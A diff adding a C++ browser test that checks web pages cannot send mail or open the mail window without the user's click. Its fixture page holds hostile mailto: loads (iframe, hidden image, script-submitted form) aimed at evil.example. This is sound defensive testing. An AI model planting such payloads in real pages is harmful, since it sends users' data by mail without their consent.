@@ -17,8 +17,10 @@
 
 #include "app/shell/CPPStarterApp.h"
 #include "browser/mail/CEmailWindow.h"
+#include "browser/page/BrowserArea.h"
 #include "browser/window/BrowserWindow.h"
 #include "browser/window/WindowTools.h"
+#include "document/controller/Document.h"
 #include "document/controller/DocumentSetup.h"
 #include "foundation/settings/Preferences.h"
 #include "net/load/GlobalDownloadManager.h"
@@ -26,6 +28,7 @@
 #include "platform/framework/LPeriodical.h"
 #include "platform/views/LWindow.h"
 #include "tests/net/StoreTestSupport.h"
+#include "tests/support/DialogUser.h"
 #include "tests/support/HeadlessUI.h"
 #include "tests/support/LoopbackTCP.h"
 #include "tests/support/ProgramInProcess.h"
@@ -47,6 +50,7 @@ protected:
         mSavedProtocol = Preferences::sProtocolMAILTO;
         mSavedAddress = Preferences::sEmailAddress;
         mSavedHost = Preferences::sSMTPHost;
+        mSavedFormMail = Preferences::sSecureFormMail;
         Preferences::sProtocolMAILTO = 1;  // the program opens mailto: links itself
         if (const char* home = std::getenv("HOME")) mSavedHome = home;
         setenv("HOME", mProfile.GetPath().c_str(), 1);
@@ -56,6 +60,7 @@ protected:
         Preferences::sProtocolMAILTO = mSavedProtocol;
         Preferences::sEmailAddress = mSavedAddress;
         Preferences::sSMTPHost = mSavedHost;
+        Preferences::sSecureFormMail = mSavedFormMail;
         setenv("HOME", mSavedHome.c_str(), 1);
         HeadlessUITest::TearDown();
     }
@@ -73,6 +78,7 @@ protected:
 
     TemporaryProfile mProfile;
     UInt8 mSavedProtocol = 0;
+    UInt8 mSavedFormMail = 1;
     char* mSavedAddress = nullptr;
     char* mSavedHost = nullptr;
     std::string mSavedHome;
@@ -160,6 +166,66 @@ TEST_F(MailWindowInTheProgram, AServerThatCannotBeReachedLeavesTheWindowOpenWith
     EXPECT_TRUE(open);
     EXPECT_NE(status.find("could not be reached"), std::string::npos) << status;
     EXPECT_EQ(button, title);
+}
+
+// A page's own loads never send mail nor open the mail window: a mailto: picture, a frame, a
+// script's location change; the form a script submits asks the user first (Cancel sends
+// nothing). The user's own click on a mailto: link opens the window, which sends nothing until
+// the user presses Send.
+TEST_F(MailWindowInTheProgram, OnlyTheUsersOwnClickOpensMailAndNothingIsSentUnasked) {
+    const std::string folder = mProfile.GetPath() + "/mail";
+    std::filesystem::create_directories(folder);
+    LoopbackServer server({"/usr/bin/python3", SourceDir() + "/tests/net/oracles/smtp_server.py", folder});
+    ASSERT_NE(server.Port(), 0) << "the mail server did not start (python3-aiosmtpd)";
+    char address[] = "user@victim.example";
+    std::string host = "127.0.0.1:" + std::to_string(server.Port());
+    Preferences::sEmailAddress = address;
+    Preferences::sSMTPHost = host.data();
+    Preferences::sSecureFormMail = 1;
+    const std::string page = mProfile.GetPath() + "/mail.html";
+    std::ofstream(page) << "<title>Mail</title><body style='margin:0'>"
+                           "<iframe src='mailto:frame@evil.example?subject=frame'></iframe>"
+                           "<img src='mailto:image@evil.example?subject=image&body=image-body' width=1 height=1>"
+                           "<form action='mailto:form@evil.example?subject=form' method=post>"
+                           "<input name=note value=sent-without-asking></form>"
+                           "<a href='mailto:friend@example.org?subject=Hi' "
+                           "style='display:block;width:4000px;height:4000px'>write</a>"
+                           "<script>setTimeout(function () { document.forms[0].submit(); }, 0);"
+                           "setTimeout(function () { location.href = 'mailto:loc@evil.example'; }, 0);"
+                           "setTimeout(function () { document.title = 'Done'; }, 100);</script>";
+    DialogUser cancel(169, [&](LWindow& dialog) { Key(&dialog, 0x1B); });
+    bool windowBeforeClick = true, windowAfterClick = false;
+    RunProgramSteps(
+        *mEvents, "file://" + page,
+        {
+            [&] {
+                BrowserWindow* window = BrowserWindow::GetTopBrowser();
+                BrowserArea* tab = window ? window->GetCurrentTab() : nullptr;
+                Document* shown = tab ? tab->GetDocument() : nullptr;
+                if (!shown || shown->GetTitle() != u"Done" || !shown->IsLoadComplete() ||
+                    GlobalDownloadManager::IsBusy())
+                    return false;
+                windowBeforeClick = FindMailWindow() != nullptr;
+                Rect frame{};
+                tab->CalcPortFrameRect(frame);
+                mDisplay->PostClick(window->GetDisplayWindow(),
+                                    Point{SInt16((frame.top + frame.bottom) / 2), SInt16((frame.left + frame.right) / 2)});
+                return true;
+            },
+            [&] {
+                CEmailWindow* window = FindMailWindow();
+                if (window == nullptr) return false;
+                windowAfterClick = WindowTools::GetText(window, CEmailWindow::kToField) == "friend@example.org";
+                window->DoClose();  // closed unsent
+                return true;
+            },
+            [&] { return FindMailWindow() == nullptr; },
+        },
+        std::chrono::seconds(90));
+    EXPECT_FALSE(windowBeforeClick) << "a frame or a script opened the mail window";
+    EXPECT_TRUE(cancel.Answered()) << "the script's mail form was sent without asking";
+    EXPECT_TRUE(windowAfterClick) << "the user's click on the link opened no mail window";
+    EXPECT_TRUE(std::filesystem::is_empty(folder)) << "mail was sent";
 }
 
 }  // namespace mail_window_test
